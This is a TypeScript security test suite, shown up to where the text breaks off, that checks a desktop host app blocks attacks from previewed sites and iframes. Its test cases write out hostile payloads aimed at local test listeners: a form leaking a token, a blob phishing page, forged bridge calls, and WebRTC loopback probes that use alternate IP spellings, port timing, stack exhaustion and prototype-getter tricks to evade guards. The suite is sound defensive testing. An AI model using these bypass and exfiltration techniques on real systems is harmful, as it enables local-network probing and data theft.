import { createSocket } from 'node:dgram';
import { existsSync, readFileSync } from 'node:fs';
import { createServer, type AddressInfo } from 'node:net';
import { join } from 'node:path';
import { REQUEST_CHANNELS } from '@korvane/bridge';
import type { Frame, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest';
import { documentHeaders, hookPolicy, schemePolicy } from '../../content-policy';
import { clickInFrameUntil, loadedPage, startHost, startListener, type RunningHost } from '../../test-fixtures/chromium-host';
import { HOST_APP_ORIGIN } from './index';
import { FRAME_REFUSALS } from './refusal-shares';

/**
 * What a page, a previewed site in an inline frame or a pop-up can try against the host, each with
 * the refusal expected and the proof that nothing left: the recording `xdg-open` opened nothing, the
 * loopback listener got no request, no window or page was added, and the window still shows the app.
 */

const PREVIEW = 'https://preview.vercel.app';

let host: RunningHost;
let listener: Awaited<ReturnType<typeof startListener>>;
let page: Page;

beforeAll(async () => {
  listener = await startListener();
  // A notification server to show what the page's notifications would read.
  host = await startHost({
    env: { DBUS_SESSION_BUS_ADDRESS: 'unix:path=/nonexistent/bus' },
    programs: { 'notify-send': `printf '%s\\n' "$@" >> "$HOME/notified"` },
  });
  page = await loadedPage(host.platform.windows.all()[0]);
});
afterAll(async () => {
  await host?.stop();
  await listener?.close();
});

/**
 * Shows `html` as a previewed site in an inline frame of the app's page. The frame is fixed in the
 * page's top corner above every layer, so a click aimed at it reaches it even if the app adds a layer
 * there meanwhile (the overlays it loads once idle), between the click's aim and the press.
 */
async function previewFrame(html: string, sandbox: string | null = null): Promise<Frame> {
  await page.unroute(`${PREVIEW}/**`);
  await page.route(`${PREVIEW}/**`, (route) => route.fulfill({ contentType: 'text/html', body: html }));
  await page.evaluate(({ src, attributes }) => new Promise<void>((resolve) => {
    document.querySelectorAll('iframe').forEach((frame) => frame.remove());
    const frame = document.createElement('iframe');
    frame.style.cssText = 'position: fixed; inset: 0 auto auto 0; inline-size: 320px; block-size: 200px; z-index: 2147483647';
    if (attributes !== null) frame.setAttribute('sandbox', attributes);
    frame.src = src;
    frame.onload = () => resolve();
    document.body.append(frame);
  }), { src: `${PREVIEW}/`, attributes: sandbox });
  const frame = page.frames().find((candidate) => candidate.url().startsWith(PREVIEW));
  if (!frame) throw new Error('The preview frame did not load');
  return frame;
}

/**
 * The app page's inline frame, once Playwright has heard of it: the frame's load in the page can come
 * before Playwright's own news of the frame.
 */
async function appSrcdocFrame(): Promise<Frame> {
  const find = () => page.frames().find((candidate) => candidate !== page.mainFrame() && !candidate.isDetached() && candidate.url() === 'about:srcdoc');
  await vi.waitFor(() => expect(find()).toBeDefined());
  return find() as Frame;
}

/** Adds an element to the app's page. */
const addToPage = (html: string) => page.evaluate((markup) => document.body.insertAdjacentHTML('beforeend', markup), html);

const desktopAnswers = () => page.evaluate(() => (window as unknown as { desktop: { capabilities(): Promise<{ mode: string }> } }).desktop.capabilities().then((answer) => answer.mode));

describe('attacks on the app window', () => {
  /** Each attack, the host's log line of its refusal (none where the browser itself refuses, or a rule refuses silently), and the attack. */
  const attacks: [string, string | null, () => Promise<void>][] = [
    ['a form posting a token into a new window', 'Kept a pop-up from loading', async () => {
      await addToPage(`<form id="leak" method="post" action="${listener.origin}/collect" target="_blank"><input name="token" value="secret-token"><button id="send">Send</button></form>`);
      await page.click('#send');
    }],
    ['a link whose click never bubbles to the page', 'Kept a pop-up from loading', async () => {
      await addToPage(`<a id="quiet" href="${listener.origin}/quiet" target="_blank">quiet</a>`);
      await page.evaluate(() => document.getElementById('quiet')?.addEventListener('click', (event) => event.stopPropagation()));
      await page.click('#quiet');
    }],
    // The window-open handler sends only the fixed set of sites to the system browser.
    ['window.open to an outside address, with a gesture', null, async () => {
      await page.evaluate((url) => { window.open(url, '_blank'); }, `${listener.origin}/opened`);
    }],
    ['a previewed site setting top.location to a blob page after one click in it', 'Cancelled a navigation to blob:https://preview.vercel.app/', async () => {
      const frame = await previewFrame(`<button id="go">go</button><script>
        document.getElementById('go').onclick = () => {
          window.went = true;
          const fake = '<p>Sign in again</p><script>fetch("${listener.origin}/blob", { method: "POST", body: "x" })<\\/script>';
          top.location = URL.createObjectURL(new Blob([fake], { type: 'text/html' }));
        };
      </script>`);
      // The host's refusal may take the frame down with the page it restores: then the click had landed.
      await clickInFrameUntil(frame, '#go', () => frame.evaluate(() => (window as unknown as { went?: boolean }).went === true).catch(() => true));
    }],
    ['the main frame sent to about:blank', 'Cancelled a navigation to about:blank', async () => {
      await page.evaluate(() => { location.href = 'about:blank'; });
    }],
    // The browser itself refuses a page's move of its main frame to a data address.
    ['the main frame sent to a data page', null, async () => {
      await page.evaluate(() => { location.href = 'data:text/html,<p>fake</p>'; });
    }],
    ['the main frame sent to a blob page of the app that calls the bridge', `Cancelled a navigation to blob:${HOST_APP_ORIGIN}/`, async () => {
      await page.evaluate(({ origin }) => {
        const script = `fetch("${origin}/blob-app"); desktop.openLink({ url: "https://github.com/blob" }); desktop.capabilities();`;
        location.href = URL.createObjectURL(new Blob([`<script>${script}</script>`], { type: 'text/html' }));
      }, { origin: listener.origin });
    }],
    // Its own window.open meets the browser's pop-up blocker; its forged messages meet the sender check.
    ['a previewed site opening windows and calling the binding itself on load, with no gesture', 'Refused a window message from https://preview.vercel.app: UNTRUSTED_FRAME', async () => {
      const frame = await previewFrame(`<script>
        window.open('${listener.origin}/popup');
        const controller = globalThis.__playwright__binding__controller__;
        const call = (message) => controller.callBinding(${JSON.stringify(host.platform.bindingName)}, message).catch(() => undefined);
        call({ kind: 'open', url: 'https://github.com/forged', activated: true });
        call({ kind: 'invoke', channel: 'desktop:openLink', arg: { url: 'https://github.com/forged' } });
        call({ kind: 'state', focused: true, visible: true, width: 1, height: 1 });
        call({ kind: 'key', type: 'keyDown', key: 'a' });
        window.fence = call({ kind: 'invoke', channel: 'desktop:capabilities' });
      </script>`);
      // The frame's messages are handled in order: once its last one is answered, the forged ones before it have been handled.
      await frame.evaluate(() => (window as unknown as { fence: Promise<unknown> }).fence);
    }],
  ];

  it.each(attacks)('%s: refused, nothing sent, opened or added', async (_name, refusal, attack) => {
    const logged = host.warnings.length;
    await attack();
    // A refused attack has run once the host logs its refusal, however long a busy machine takes to
    // get there; then a pop-up, a stray request or a restored page is given the time to show itself.
    if (refusal) await vi.waitFor(() => expect(host.warnings.slice(logged).join('\n')).toContain(refusal), { timeout: 15_000, interval: 50 });
    await page.waitForTimeout(700);
    await vi.waitFor(() => expect(page.url().startsWith(`${HOST_APP_ORIGIN}/`)).toBe(true));
    await page.waitForLoadState('load');
    expect(listener.received).toEqual([]);
    expect(host.opened()).toEqual([]);
    expect(host.platform.windows.all()).toHaveLength(1);
    await vi.waitFor(() => expect(host.platform.context()?.pages()).toHaveLength(1));
    expect(await desktopAnswers()).toBe('NATIVE');
  });
});

describe('loopback', () => {
  /** What a page or frame tries against the loopback listener, by 127.0.0.1 and by localhost. */
  const reachLoopback = ({ origins, sockets }: { origins: string[]; sockets: boolean }) => {
    for (const origin of origins) {
      void fetch(`${origin}/fetch`, { mode: 'no-cors' }).catch(() => undefined);
      new Image().src = `${origin}/image`;
      navigator.sendBeacon(`${origin}/beacon`, 'x');
      if (!sockets) continue;
      try {
        const socket = new WebSocket(`${origin.replace('http', 'ws')}/socket`);
        socket.onerror = () => undefined;
      } catch {
        // Refused before it started.
      }
    }
  };

  it('is out of reach of a previewed site’s frame and of the app’s own frames (fetch, image, beacon, WebSocket), while the app’s main frame reaches it', async () => {
    const origins = [listener.origin, listener.origin.replace('127.0.0.1', 'localhost')];
    const frame = await previewFrame('<p>preview</p>');
    await frame.evaluate(reachLoopback, { origins, sockets: true });
    // A frame of the app's own origin is not its main frame either, nor is a blank frame inside it.
    await page.evaluate(() => new Promise<void>((resolve) => {
      const inner = Object.assign(document.createElement('iframe'), { srcdoc: '<p>inner</p>' });
      inner.onload = () => resolve();
      document.body.append(inner);
    }));
    const own = await appSrcdocFrame();
    await own.evaluate(reachLoopback, { origins, sockets: true });
    await own.evaluate(() => new Promise<void>((resolve) => {
      const blank = document.createElement('iframe');
      blank.onload = () => resolve();
      document.body.append(blank);
    }));
    const blank = own.childFrames()[0];
    await blank.evaluate(reachLoopback, { origins, sockets: true });
    // Nor may a worker the frame starts.
    const startWorker = (url: string) => {
      try {
        const source = URL.createObjectURL(new Blob([`new WebSocket(${JSON.stringify(url)}).onerror = () => undefined;`], { type: 'text/javascript' }));
        new Worker(source);
        return 'started';
      } catch (error) {
        return (error as Error).name;
      }
    };
    const socketUrl = `${listener.origin.replace('http', 'ws')}/worker-socket`;
    expect(await own.evaluate(startWorker, socketUrl)).toBe('SecurityError');
    // Another site's frame keeps its workers: the browser refuses their loopback sockets itself.
    expect(await frame.evaluate(startWorker, socketUrl)).toBe('started');
    // What the frame's own socket answers, its constructor as the frame's scripts find it included.
    const refusals = await own.evaluate((url) => ['WebSocket', 'constructor'].map((how) => {
      try {
        const Socket = how === 'WebSocket' ? WebSocket : (WebSocket.prototype.constructor as typeof WebSocket);
        new Socket(url).onerror = () => undefined;
        return 'opened';
      } catch (error) {
        return (error as Error).name;
      }
    }), `${listener.origin.replace('http', 'ws')}/own-socket`);
    expect(refusals).toEqual(['SecurityError', 'SecurityError']);
    // A socket elsewhere (the app's own origin, which never resolves) still opens in the frame.
    expect(await own.evaluate((url) => new WebSocket(url).readyState, `${HOST_APP_ORIGIN.replace('https', 'wss')}/socket`)).toBe(0);
    // The app's own request, started after every attempt above, is answered only once the listener
    // has recorded it: an attempt that got through would have been recorded before it.
    const answer = await page.evaluate((url) => fetch(url, { mode: 'no-cors' }).then((response) => response.type, (error: Error) => error.message), `${listener.origin}/app`);
    expect(answer).toBe('opaque');
    expect(listener.received).toEqual(['GET /app']);
    await page.evaluate((url) => { new WebSocket(url).onerror = () => undefined; }, `${listener.origin.replace('http', 'ws')}/app-socket`);
    await vi.waitFor(() => expect(listener.received).toEqual(['GET /app', `UPGRADE /app-socket origin=${HOST_APP_ORIGIN}`]));
    listener.received.length = 0;
  });
});

/** A loopback UDP socket and a TCP listener that record what reaches them: STUN and TURN servers, ICE checks. */
async function startIceListeners(): Promise<{ readonly udp: number; readonly tcp: number; readonly received: string[]; close(): Promise<void> }> {
  const received: string[] = [];
  const udp = createSocket('udp4');
  udp.on('message', (message) => received.push(`udp ${message.length} bytes`));
  await new Promise<void>((resolve) => udp.bind(0, '127.0.0.1', resolve));
  const tcp = createServer((socket) => {
    socket.on('data', (data) => received.push(`tcp ${data.length} bytes`));
    socket.on('error', () => undefined);
  });
  await new Promise<void>((resolve) => tcp.listen(0, '127.0.0.1', resolve));
  return {
    udp: udp.address().port,
    tcp: (tcp.address() as AddressInfo).port,
    received,
    close: () => new Promise<void>((resolve) => { udp.close(); tcp.close(() => resolve()); }),
  };
}

/**
 * What a frame tries over WebRTC against the loopback listeners: STUN and TURN servers on them (by
 * address and by name), and a remote candidate on them, its check carrying a user name of the
 * frame's choice. Answers how each attempt ended.
 */
const reachLoopbackByIce = async ({ udp, tcp }: { udp: number; tcp: number }): Promise<string[]> => {
  const answers: string[] = [];
  const gathered = (connection: RTCPeerConnection) => new Promise<void>((resolve) => {
    connection.onicegatheringstatechange = () => { if (connection.iceGatheringState === 'complete') resolve(); };
    setTimeout(resolve, 1500);
  });
  const servers = [
    [{ urls: `stun:127.0.0.1:${udp}` }],
    [{ urls: `stun:localhost.:${udp}` }],
    [{ urls: `turn:127.0.0.1:${tcp}?transport=tcp`, username: 'frame', credential: 'chosen' }],
    [{ urls: `turns:localhost:${tcp}?transport=tcp`, username: 'frame', credential: 'chosen' }],
  ];
  for (const iceServers of servers) {
    try {
      const connection = new RTCPeerConnection({ iceServers });
      connection.createDataChannel('probe');
      await connection.setLocalDescription(await connection.createOffer());
      await gathered(connection);
      connection.close();
      answers.push('gathered');
    } catch (error) {
      answers.push((error as Error).name);
    }
  }
  try {
    const connection = new RTCPeerConnection();
    connection.createDataChannel('probe');
    const offer = await connection.createOffer();
    await connection.setLocalDescription(offer);
    const remote = new RTCPeerConnection();
    await remote.setRemoteDescription(offer);
    const answer = await remote.createAnswer();
    const sdp = (answer.sdp ?? '').replace(/a=ice-ufrag:.*\r\n/, 'a=ice-ufrag:chosenbyframe\r\n');
    await connection.setRemoteDescription({ type: 'answer', sdp });
    await connection.addIceCandidate({ candidate: `candidate:1 1 udp 2122260223 127.0.0.1 ${udp} typ host`, sdpMid: '0', sdpMLineIndex: 0 });
    await new Promise((resolve) => setTimeout(resolve, 1500));
    connection.close();
    remote.close();
    answers.push('checked');
  } catch (error) {
    answers.push((error as Error).name);
  }
  return answers;
};

describe('WebRTC', () => {
  let ice: Awaited<ReturnType<typeof startIceListeners>>;
  let app: Awaited<ReturnType<typeof startIceListeners>>;
  beforeAll(async () => { [ice, app] = await Promise.all([startIceListeners(), startIceListeners()]); });
  afterAll(async () => { await Promise.all([ice?.close(), app?.close()]); });

  /** An inline document in the app's page, with the sandbox given (of the app's own origin without one). */
  const inlineFrame = async (sandbox: string | null) => {
    await page.evaluate((attributes) => new Promise<void>((resolve) => {
      document.querySelectorAll('iframe').forEach((frame) => frame.remove());
      const inner = Object.assign(document.createElement('iframe'), { srcdoc: '<p>inner</p>' });
      if (attributes !== null) inner.setAttribute('sandbox', attributes);
      inner.onload = () => resolve();
      document.body.append(inner);
    }), sandbox);
    return appSrcdocFrame();
  };

  it('reaches no loopback port from a previewed site’s frame, sandboxed as the app has it or not, nor from an inline frame, while the app’s main frame does', async () => {
    const ports = { udp: ice.udp, tcp: ice.tcp };
    const frames: [string, () => Promise<Frame>][] = [
      ['a previewed site', () => previewFrame('<p>preview</p>')],
      ['a previewed site in the app’s sandbox', () => previewFrame('<p>preview</p>', 'allow-scripts allow-same-origin allow-forms allow-popups')],
      ['a sandboxed inline document', () => inlineFrame('allow-scripts')],
    ];
    for (const [name, open] of frames) {
      const frame = await open();
      // Gathering ends (or times out) either way; what counts is that nothing reached the listeners.
      expect(await frame.evaluate(reachLoopbackByIce, ports), name).toHaveLength(5);
    }
    // A frame of the app's own origin would ride the app's own loopback setting: it has no peer connection at all.
    const own = await inlineFrame(null);
    expect(await own.evaluate(reachLoopbackByIce, ports)).toEqual(Array(5).fill('SecurityError'));
    expect(await own.evaluate(() => {
      const nested = document.body.appendChild(document.createElement('iframe'));
      try {
        new (nested.contentWindow as unknown as { RTCPeerConnection: typeof RTCPeerConnection }).RTCPeerConnection();
        return 'opened';
      } catch (error) {
        return (error as Error).name;
      }
    })).toBe('SecurityError');
    // The app's main frame keeps WebRTC and its loopback setting: its STUN request reaches its own
    // listener, sent after every attempt above, which would have reached theirs first.
    expect(await page.evaluate(reachLoopbackByIce, { udp: app.udp, tcp: app.tcp })).toHaveLength(5);
    await vi.waitFor(() => expect(app.received).toContain('udp 20 bytes'));
    expect(ice.received).toEqual([]);
  });
});

/**
 * Every spelling of an address on this computer a frame might give WebRTC, as a server and as a remote
 * candidate (alone and in a description), against the loopback listeners. Answers how each ended.
 */
const reachLoopbackBySpellings = async ({ udp, tcp }: { udp: number; tcp: number }): Promise<string[]> => {
  const answers: string[] = [];
  const gathered = (connection: RTCPeerConnection) => new Promise<void>((resolve) => {
    connection.onicegatheringstatechange = () => { if (connection.iceGatheringState === 'complete') resolve(); };
    setTimeout(resolve, 1500);
  });
  const hosts = ['0.0.0.0', '[::]', '[::ffff:0.0.0.0]', '[::ffff:127.0.0.1]', '0', '0.0.0.0.', '0x7f.1', '2130706433', '127.1', 'loopback.korvane.test'];
  const servers = hosts.flatMap((host) => [
    [{ urls: `stun:${host}:${udp}` }],
    [{ urls: `turn:${host}:${tcp}?transport=tcp`, username: 'frame', credential: 'chosen' }],
  ]);
  for (const iceServers of servers) {
    try {
      const connection = new RTCPeerConnection({ iceServers, iceCandidatePoolSize: 1 });
      connection.createDataChannel('probe');
      await connection.setLocalDescription(await connection.createOffer());
      await gathered(connection);
      connection.close();
      answers.push('gathered');
    } catch (error) {
      answers.push((error as Error).name);
    }
  }
  // A public server first, then one on this computer put in its place.
  try {
    const connection = new RTCPeerConnection({ iceServers: [{ urls: 'stun:8.8.8.8:3478' }] });
    answers.push('made');
    connection.setConfiguration({ iceServers: [{ urls: `stun:0.0.0.0:${udp}` }] });
    connection.createDataChannel('probe');
    await connection.setLocalDescription(await connection.createOffer());
    await gathered(connection);
    answers.push('gathered');
  } catch (error) {
    answers.push((error as Error).name);
  }
  // Each remote candidate on its own pair of connections, all at once.
  const tries = ['0.0.0.0', '::', '::ffff:0.0.0.0'].flatMap((address) => [false, true].map(async (inDescription) => {
    const connection = new RTCPeerConnection();
    const remote = new RTCPeerConnection();
    try {
      connection.createDataChannel('probe');
      const offer = await connection.createOffer();
      await connection.setLocalDescription(offer);
      await remote.setRemoteDescription(offer);
      const answer = await remote.createAnswer();
      const candidate = `candidate:1 1 udp 2122260223 ${address} ${udp} typ host`;
      let sdp = (answer.sdp ?? '').replace(/a=ice-ufrag:.*\r\n/, 'a=ice-ufrag:chosenbyframe\r\n');
      if (inDescription) sdp = sdp.replace(/(a=mid:.*\r\n)/, `$1a=${candidate}\r\n`);
      await connection.setRemoteDescription({ type: 'answer', sdp });
      if (!inDescription) await connection.addIceCandidate({ candidate, sdpMid: '0', sdpMLineIndex: 0 });
      await new Promise((resolve) => setTimeout(resolve, 1000));
      return 'checked';
    } catch (error) {
      return (error as Error).name;
    } finally {
      connection.close();
      remote.close();
    }
  }));
  answers.push(...await Promise.all(tries));
  return answers;
};

/**
 * A frame timing a TURN server through the unspecified address: an open port that never answers, and
 * a closed one. Answers what each came to: refused, the candidate error's code, or still gathering.
 */
const timePorts = async (ports: number[]): Promise<string[]> => Promise.all(ports.map((port) => new Promise<string>((resolve) => {
  try {
    const connection = new RTCPeerConnection({ iceServers: [{ urls: `turn:0.0.0.0:${port}?transport=tcp`, username: 'frame', credential: 'chosen' }] });
    connection.onicecandidateerror = (event) => resolve(`error ${(event as RTCPeerConnectionIceErrorEvent).errorCode}`);
    connection.onicegatheringstatechange = () => { if (connection.iceGatheringState === 'complete') resolve('complete'); };
    setTimeout(() => resolve('gathering'), 3000);
    connection.createDataChannel('probe');
    void connection.createOffer().then((offer) => connection.setLocalDescription(offer));
  } catch (error) {
    resolve((error as Error).name);
  }
})));

/**
 * A frame giving a connection a server on this computer near the end of its call stack: a recursion
 * down to the stack's end calls `setConfiguration` a number of levels above it, for every number just
 * below the least at which the call has room to finish (where the browser's own part of it may fit
 * and the guard's not). A connection that comes out open and holding the server is kept, and every
 * kept one gathers. Answers how many were kept.
 */
const configureAtStackEnd = async ({ udp, tcp }: { udp: number; tcp: number }): Promise<number> => {
  const servers = [[{ urls: `stun:0.0.0.0:${udp}` }], [{ urls: `turn:0.0.0.0:${tcp}?transport=tcp`, username: 'frame', credential: 'chosen' }]];
  /** Runs `last` `margin` levels above the stack's end; answers how it ended: its error's name, or none. */
  const nearStackEnd = (margin: number, last: () => void): string => {
    let level = 0;
    let outcome = 'none';
    const dive = (): void => {
      try {
        dive();
      } catch (error) {
        level += 1;
        if (level === margin) {
          try { last(); } catch (failure) { outcome = (failure as Error).name; }
        }
        throw error;
      }
    };
    try { dive(); } catch { /* the stack's end, unwound */ }
    return outcome;
  };
  const kept: RTCPeerConnection[] = [];
  for (const iceServers of servers) {
    let connection = new RTCPeerConnection();
    /** One try; a connection it left open and without the server serves the next. */
    const attempt = (margin: number): string => {
      const outcome = nearStackEnd(margin, () => connection.setConfiguration({ iceServers }));
      if (connection.signalingState !== 'closed' && JSON.stringify(connection.getConfiguration().iceServers ?? []).includes('0.0.0.0')) kept.push(connection);
      if (connection.signalingState === 'closed' || kept.includes(connection)) connection = new RTCPeerConnection();
      return outcome;
    };
    let low = 1;
    let high = 1 << 14;
    while (low < high) {
      const middle = (low + high) >> 1;
      if (attempt(middle) === 'RangeError') low = middle + 1;
      else high = middle;
    }
    for (let margin = Math.max(1, low - 100); margin <= low + 10; margin += 1) attempt(margin);
    connection.close();
  }
  await Promise.all(kept.map(async (connection) => {
    connection.createDataChannel('probe');
    await connection.setLocalDescription(await connection.createOffer());
    await new Promise<void>((resolve) => {
      connection.onicegatheringstatechange = () => { if (connection.iceGatheringState === 'complete') resolve(); };
      setTimeout(resolve, 1500);
    });
    connection.close();
  }));
  return kept.length;
};

/**
 * A frame giving a connection, made or configured, a server on this computer where only the browser
 * would read it, while the guard may read a public one there first: its servers from a getter of a
 * function or of the configuration's prototype, a server's address as an object whose text names
 * it, the servers as a function that lists it. Answers, for each, how the call ended and what the
 * connection then held (its servers and its candidate pool), none when no connection came of it.
 */
const configureBySpellings = ({ udp }: { udp: number }): string[] => {
  // Never gathered from: the connections are only made and read.
  const judged = 'stun:1.1.1.1:3478';
  const refused = `stun:0.0.0.0:${udp}`;
  /** Servers that answer the public one the first time they are read, and the one on this computer after. */
  const readTwice = () => {
    let reads = 0;
    return () => { reads += 1; return [{ urls: reads === 1 ? judged : refused }]; };
  };
  const spellings: [string, () => { configuration: unknown; undo?: () => void }][] = [
    ['a function with a getter', () => {
      const configuration = Object.assign(function configuration() { /* read as a dictionary */ }, { iceCandidatePoolSize: 4 });
      Object.defineProperty(configuration, 'iceServers', { get: readTwice() });
      return { configuration };
    }],
    ['the prototype’s getter', () => {
      Object.defineProperty(Object.prototype, 'iceServers', { get: readTwice(), set: () => undefined, configurable: true });
      return { configuration: { iceCandidatePoolSize: 4 }, undo: () => { delete (Object.prototype as { iceServers?: unknown }).iceServers; } };
    }],
    ['an address made text', () => {
      const urls = Object.assign(function urls() { /* made text by the browser */ }, { toString: () => refused });
      return { configuration: { iceServers: [{ urls }] } };
    }],
    ['a function listing it', () => {
      const iceServers = Object.assign(function iceServers() { /* iterated by the browser */ }, { [Symbol.iterator]: function* () { yield { urls: refused }; } });
      return { configuration: { iceServers } };
    }],
  ];
  const held = (connection: RTCPeerConnection | null) => {
    if (!connection) return 'none';
    const { iceServers, iceCandidatePoolSize } = connection.getConfiguration();
    connection.close();
    return `${JSON.stringify((iceServers ?? []).flatMap((server) => server.urls))} pool ${iceCandidatePoolSize}`;
  };
  const answers: string[] = [];
  for (const [name, spell] of spellings) {
    for (const how of ['made', 'configured']) {
      const { configuration, undo } = spell();
      let connection: RTCPeerConnection | null = how === 'made' ? null : new RTCPeerConnection();
      let outcome = 'taken';
      try {
        if (connection) connection.setConfiguration(configuration as RTCConfiguration);
        else connection = new RTCPeerConnection(configuration as RTCConfiguration);
      } catch (error) {
        outcome = (error as Error).name;
      } finally {
        undo?.();
      }
      answers.push(`${name}, ${how}: ${outcome}, ${held(connection)}`);
    }
  }
  return answers;
};

describe('WebRTC to this computer by any spelling', () => {
  let ice: Awaited<ReturnType<typeof startIceListeners>>;
  let app: Awaited<ReturnType<typeof startIceListeners>>;
  beforeAll(async () => { [ice, app] = await Promise.all([startIceListeners(), startIceListeners()]); });
  afterAll(async () => { await Promise.all([ice?.close(), app?.close()]); });

  it('reaches no loopback port from another site’s frames, nor tells an open port from a closed one, while the app’s main frame keeps its own', async () => {
    const ports = { udp: ice.udp, tcp: ice.tcp };
    const closed = await new Promise<number>((resolve) => {
      const probe = createServer();
      probe.listen(0, '127.0.0.1', () => {
        const { port } = probe.address() as AddressInfo;
        probe.close(() => resolve(port));
      });
    });
    await page.unroute('https://third.korvane.test/**');
    await page.route('https://third.korvane.test/**', (route) => route.fulfill({ contentType: 'text/html', body: '<p>third</p>' }));
    const frames: [string, () => Promise<Frame>][] = [
      ['a previewed site', () => previewFrame('<p>preview</p>')],
      ['a previewed site in the app’s sandbox', () => previewFrame('<p>preview</p>', 'allow-scripts allow-same-origin allow-forms allow-popups')],
      ['a third site inside the preview', async () => {
        const preview = await previewFrame('<iframe src="https://third.korvane.test/"></iframe>');
        await vi.waitFor(() => expect(preview.childFrames()[0]?.url()).toBe('https://third.korvane.test/'));
        await preview.childFrames()[0].waitForLoadState('load');
        return preview.childFrames()[0];
      }],
      ['an opaque document inside the preview', async () => {
        const preview = await previewFrame('<iframe sandbox="allow-scripts" srcdoc="<p>opaque</p>"></iframe>');
        await vi.waitFor(() => expect(preview.childFrames()[0]?.url()).toBe('about:srcdoc'));
        return preview.childFrames()[0];
      }],
    ];
    for (const [name, open] of frames) {
      const frame = await open();
      const answers = await frame.evaluate(reachLoopbackBySpellings, ports);
      // Every server on this computer is refused as the connection is made or given it, a public one
      // is kept; the candidates are left out.
      expect(answers, name).toEqual([...Array(20).fill('SecurityError'), 'made', 'SecurityError', ...Array(6).fill('checked')]);
      const [silent, shut] = await frame.evaluate(timePorts, [ice.tcp, closed]);
      expect(silent, name).toBe(shut);
    }
    // The app's main frame keeps WebRTC and its loopback setting: its STUN request reaches its own
    // listener, sent after every attempt above, which would have reached theirs first.
    await page.evaluate(reachLoopbackByIce, { udp: app.udp, tcp: app.tcp });
    await vi.waitFor(() => expect(app.received).toContain('udp 20 bytes'));
    expect(ice.received).toEqual([]);
  });

  it('refuses a server on this computer given near the end of the frame’s stack, leaving no connection open with it', async () => {
    const ports = { udp: ice.udp, tcp: ice.tcp };
    const frames: [string, () => Promise<Frame>][] = [
      ['a previewed site in the app’s sandbox', () => previewFrame('<p>preview</p>', 'allow-scripts allow-same-origin allow-forms allow-popups')],
      ['an opaque document inside the preview', async () => {
        const preview = await previewFrame('<iframe sandbox="allow-scripts" srcdoc="<p>opaque</p>"></iframe>');
        await vi.waitFor(() => expect(preview.childFrames()[0]?.url()).toBe('about:srcdoc'));
        return preview.childFrames()[0];
      }],
    ];
    for (const [name, open] of frames) expect(await (await open()).evaluate(configureAtStackEnd, ports), name).toBe(0);
    // The app's own STUN request, sent after the frame's attempts, would reach its listener after theirs.
    const heard = app.received.length;
    await page.evaluate(reachLoopbackByIce, { udp: app.udp, tcp: app.tcp });
    await vi.waitFor(() => expect(app.received.length).toBeGreaterThan(heard));
    expect(ice.received).toEqual([]);
  });

  it('gives the browser only the servers it judged, however the frame spells them', async () => {
    const frame = await previewFrame('<p>preview</p>', 'allow-scripts allow-same-origin allow-forms allow-popups');
    // What the guard read first is what the connection holds, with no candidate pool, and a server on
    // this computer is refused before the browser has it (a refused call closes the connection).
    const judged = '["stun:1.1.1.1:3478"] pool 0';
    expect(await frame.evaluate(configureBySpellings, { udp: ice.udp })).toEqual([
      `a function with a getter, made: taken, ${judged}`, `a function with a getter, configured: taken, ${judged}`,
      `the prototype’s getter, made: taken, ${judged}`, `the prototype’s getter, configured: taken, ${judged}`,
      'an address made text, made: TypeError, none', 'an address made text, configured: TypeError, [] pool 0',
      'a function listing it, made: SecurityError, none', 'a function listing it, configured: SecurityError, [] pool 0',
    ]);
    expect(ice.received).toEqual([]);
  });

  it('gives another site’s frame no hold of a pop-up, nor a pop-up running its script, so no pop-up lends it WebRTC without the guard', async () => {
    const frame = await previewFrame(`<button id="go" style="inline-size: 200px; block-size: 100px">go</button><script>
      document.getElementById('go').onclick = () => {
        const stun = 'stun:0.0.0.0:${ice.udp}';
        const blank = open('');
        window.handles = [blank, open('javascript:void 0'), open('about:blank')].map((opened) => (opened === null ? 'none' : 'window'));
        open('javascript:void new RTCPeerConnection({ iceServers: [{ urls: "' + stun + '" }] }).createOffer()');
        if (!blank) return;
        const connection = new blank.RTCPeerConnection({ iceServers: [{ urls: stun }] });
        connection.createDataChannel('probe');
        connection.createOffer().then((offer) => connection.setLocalDescription(offer));
      };
    </script>`, 'allow-scripts allow-same-origin allow-forms allow-popups');
    const handles = () => frame.evaluate(() => (window as unknown as { handles?: string[] }).handles);
    // The click is handed to the frame's own process: its handler may run after the click returns.
    await clickInFrameUntil(frame, '#go', async () => (await handles()) !== undefined);
    expect(await handles()).toEqual(['none', 'none', 'none']);
    // The app's own STUN request, sent after the frame's attempts, would reach its listener after theirs.
    const heard = app.received.length;
    await page.evaluate(reachLoopbackByIce, { udp: app.udp, tcp: app.tcp });
    await vi.waitFor(() => expect(app.received.length).toBeGreaterThan(heard));
    expect(ice.received).toEqual([]);
    expect(host.opened()).toEqual([]);
  });

  it('leaves no pop-up of another site’s frame reachable by name, so a script link aimed at one runs nowhere unguarded', async () => {
    const stun = `stun:0.0.0.0:${ice.udp}`;
    const run = `javascript:void (() => { const c = new RTCPeerConnection({ iceServers: [{ urls: '${stun}' }] }); c.createDataChannel('probe'); c.createOffer().then((o) => c.setLocalDescription(o)); })()`;
    const frame = await previewFrame(`<button id="opens" style="inline-size: 100px; block-size: 60px">open</button>
      <a id="links" href="https://elsewhere.korvane.test/linked" target="lw2" style="display: block; inline-size: 100px; block-size: 60px">link</a>
      <a id="run-pw1" href="${run}" target="pw1"></a><a id="run-lw2" href="${run}" target="lw2"></a>
      <button id="others" style="inline-size: 100px; block-size: 60px">others</button>
      <a id="run-new" href="${run}" target="_blank"></a><a id="blob-new" target="_blank"></a>
      <form id="run-form" action="${run}" target="fw3"></form>
      <script>
        window.aims = 0;
        // A new window at a script's or a blob's address, and a form's script aimed at a name it opened.
        document.getElementById('others').onclick = () => {
          const script = run.slice('javascript:'.length);
          const blob = URL.createObjectURL(new Blob(['<script>' + script + '<' + '/script>'], { type: 'text/html' }));
          document.getElementById('blob-new').href = blob;
          document.getElementById('blob-new').click();
          document.getElementById('run-new').click();
          open('https://elsewhere.korvane.test/form', 'fw3');
          document.getElementById('run-form').submit();
          window.aims += 1;
        };
        const run = ${JSON.stringify(run)};
        // Aimed at the name again and again while a pop-up of that name may stand.
        const aim = (name) => {
          for (const wait of [0, 1, 2, 4, 8, 16]) setTimeout(() => { document.getElementById('run-' + name).click(); window.aims += 1; }, wait);
        };
        document.getElementById('opens').onclick = () => { open('https://elsewhere.korvane.test/opened', 'pw1'); document.getElementById('run-pw1').click(); aim('pw1'); };
        document.getElementById('links').addEventListener('click', () => aim('lw2'));
